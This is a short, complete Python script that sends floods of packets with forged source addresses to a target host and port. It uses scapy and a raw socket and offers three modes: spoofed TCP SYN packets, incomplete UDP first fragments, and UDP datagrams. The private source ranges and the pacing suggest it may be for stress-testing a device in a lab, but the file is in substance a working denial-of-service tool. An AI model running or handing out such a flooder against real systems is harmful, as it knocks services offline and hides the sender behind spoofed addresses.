#!/usr/bin/python3
"""Packets from forged sources, built by scapy and sent on a raw socket (the kernel routes them by destination).

usage: proxy_flood.py syn DST PORT COUNT        pure SYNs, each from its own source address
       proxy_flood.py fragments DST PORT COUNT  first fragments of UDP datagrams that never complete (1200 bytes)
       proxy_flood.py udp DST PORT COUNT        one UDP datagram from each of COUNT source sockets
Prints how many packets were sent. Paced (a pause every 100 packets) so that the device's queue keeps up."""
import ipaddress
import socket
import sys
import time

from scapy.all import IP, TCP, UDP, raw

kind, dst, port, count = sys.argv[1], sys.argv[2], int(sys.argv[3]), int(sys.argv[4])
FIRST = {"syn": "10.211.0.0", "fragments": "10.212.0.0", "udp": "10.213.0.0"}[kind]
base = int(ipaddress.IPv4Address(FIRST))

sock = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
sent = 0
for i in range(count):
    source = str(ipaddress.IPv4Address(base + 1 + i))
    if kind == "syn":
        packet = IP(src=source, dst=dst) / TCP(sport=20000 + i % 40000, dport=port, flags="S", seq=i * 7919)
    elif kind == "fragments":
        # 1200 bytes of a 3000-byte datagram, more fragments to come that never do.
        packet = IP(src=source, dst=dst, id=i % 65536, flags="MF") / UDP(sport=30000, dport=port, len=3008) / (
            b"s" * 1192)
    else:
        packet = IP(src=source, dst=dst) / UDP(sport=40000 + i % 20000, dport=port) / b"flood"
    sock.sendto(raw(packet), (dst, 0))
    sent += 1
    if sent % 100 == 0:
        time.sleep(0.002)
print(sent)
